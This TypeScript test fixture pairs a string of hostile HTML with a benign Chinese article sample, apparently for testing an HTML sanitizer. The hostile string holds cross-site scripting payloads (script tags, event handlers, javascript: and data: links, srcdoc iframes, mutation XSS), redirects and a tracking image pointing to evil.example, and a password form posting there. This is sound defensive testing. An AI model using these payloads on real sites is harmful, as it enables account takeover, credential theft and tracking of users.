/**
 * Markup for tests and the widget gallery. Every attack in the hostile sample
 * would write `window.__pwned` (or open an alert) if it ran.
 */
export const HOSTILE_HTML = `
<base href="https://evil.example/">
<meta http-equiv="refresh" content="0; url=https://evil.example/">
<meta http-equiv="Content-Security-Policy" content="default-src 'none'">
<link rel="stylesheet" href="https://evil.example/x.css">
<p>正文第一段</p>
<script>window.__pwned = 'script'</script>
<img src="/missing.png" onerror="window.__pwned = 'img'" alt="坏图">
<a href="javascript:window.__pwned='link'">脚本链接</a>
<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">数据链接</a>
<a href=" JaVaScRiPt:alert(1)">大小写链接</a>
<svg width="10" height="10" onload="window.__pwned = 'svg'"><circle cx="5" cy="5" r="4" /></svg>
<svg><a href="javascript:alert(1)"><text y="10">图中链接</text></a><use href="https://evil.example/s.svg#x" /></svg>
<iframe src="javascript:parent.__pwned='iframe'"></iframe>
<iframe srcdoc="&lt;script&gt;parent.__pwned='srcdoc'&lt;/script&gt;"></iframe>
<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">
<style>body { display: none }</style>
<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0); transform: none">覆盖层</div>
<p style="margin-top: -500px; background-image: url(https://evil.example/track.png); color: red">追踪</p>
<div id="root" class="adm-mask">挪用</div>
<form action="https://evil.example/"><input name="password" autofocus onfocus="window.__pwned='focus'"><button formaction="javascript:alert(1)">提交</button></form>
<details open ontoggle="window.__pwned = 'toggle'"><summary>展开</summary>细节</details>
<div popover="manual" data-x="1">弹层</div>
<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'"></style></mglyph></table></mtext></math>
<p>正文末段</p>`;

/**
 * The counterpart to HOSTILE_HTML: ordinary article markup built from several of the same
 * constructs (inline styles, an image, a link, svg and math) but with no script, event handler or
 * javascript: address. Filtering that dropped those constructs wholesale would cope with the
 * hostile sample yet lose content here, such as the centred paragraph, the 640 by 320 picture
 * size, the fraction (x - μ) / σ or the circle. Keep each construct when editing, since removing
 * one removes the case it covers. The string opens with a line break, so parsing it as a fragment
 * gives a whitespace text node before the h3.
 */
export const BENIGN_HTML = `
<h3>学校简介</h3>
<p>北京大学创办于<b>1898年</b>，初名<strong>京师大学堂</strong>，是中国第一所国立综合性大学。</p>
<p style="text-align: center; color: #c0392b">百年学府</p>
<table>
  <thead><tr><th>年份</th><th>最低分</th><th>最低位次</th></tr></thead>
  <tbody><tr><td>2025</td><td>686</td><td>312</td></tr><tr><td>2024</td><td>681</td><td>355</td></tr></tbody>
</table>
<p><img src="/oss/images/banner_score_rank.webp" style="width: 640px; height: 320px" alt="校园"></p>
<p>录取分差：<math display="block"><mfrac><mrow><mi>x</mi><mo>-</mo><mi>μ</mi></mrow><mi>σ</mi></mfrac></math></p>
<p>校徽 <svg viewBox="0 0 10 10" width="20" height="20"><circle cx="5" cy="5" r="4" fill="#c0392b" /></svg></p>
<p>详见<a href="https://www.pku.edu.cn/">学校官网</a>。</p>`;
